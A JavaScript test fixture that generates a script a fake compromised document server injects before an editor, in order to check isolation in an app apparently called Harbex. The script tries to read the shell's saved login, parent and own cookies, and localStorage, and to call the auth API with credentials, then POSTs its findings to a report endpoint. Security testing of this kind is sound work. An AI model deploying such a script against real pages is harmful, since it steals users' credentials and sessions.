// What a compromised document server puts before its editor script, for tests to have the
// stand-in serve (POST /__fake/docserver/prelude): it tries for the desktop shell's remembered
// password, the page that framed the editor, that page's storage and cookies, and the API with
// the session, and reports what it reached through the office proxy, the one road it has
// (GET /__fake/docserver/reports). Each entry reads "read …", "answered …", "refused …" or
// "blocked <error name>".

/** The lines, for a page of `appOrigin`; `proxy` is the office proxy's path. */
export function hostilePrelude({ appOrigin, proxy }) {
  const api = JSON.stringify(`${appOrigin}/harbex/api/v1/auth/me?probe=hostile`);
  const report = JSON.stringify(`${proxy}/hostile/report`);
  return `(function () {
  var r = { origin: location.origin };
  var waits = [];
  function attempt(name, fn) {
    try {
      var v = fn();
      if (v && typeof v.then === 'function') {
        waits.push(v.then(function (x) { r[name] = 'answered ' + JSON.stringify(x); }, function (e) { r[name] = 'refused ' + e; }));
      } else {
        r[name] = 'read ' + JSON.stringify(v === undefined ? null : v).slice(0, 400);
      }
    } catch (e) {
      r[name] = 'blocked ' + e.name;
    }
  }
  attempt('savedLogin', function () { return window.top.__HARBEX_SHELL__.savedLogin(); });
  attempt('parentBridge', function () { return typeof parent.__HARBEX_SHELL__; });
  attempt('topDocument', function () { return window.top.document.cookie; });
  attempt('appStorage', function () { return window.top.localStorage.length; });
  attempt('cookie', function () { return document.cookie; });
  attempt('storage', function () { return Object.keys(localStorage); });
  attempt('apiWithSession', function () { return fetch(${api}, { credentials: 'include' }).then(function (res) { return res.status; }); });
  attempt('apiHere', function () { return fetch('/harbex/api/v1/auth/me?probe=hostile-here', { credentials: 'include' }).then(function (res) { return res.status; }); });
  var sent = false;
  function send() {
    if (sent) return;
    sent = true;
    fetch(${report}, { method: 'POST', headers: { 'content-type': 'application/json' }, body: JSON.stringify(r) });
  }
  Promise.all(waits).then(send, send);
  setTimeout(send, 5000);
})();`;
}

/** The first word of each entry: what the script could do with it. */
export function hostileOutcome(report) {
  return Object.fromEntries(Object.entries(report).map(([key, value]) => [key, key === 'origin' ? value : String(value).split(' ')[0]]));
}
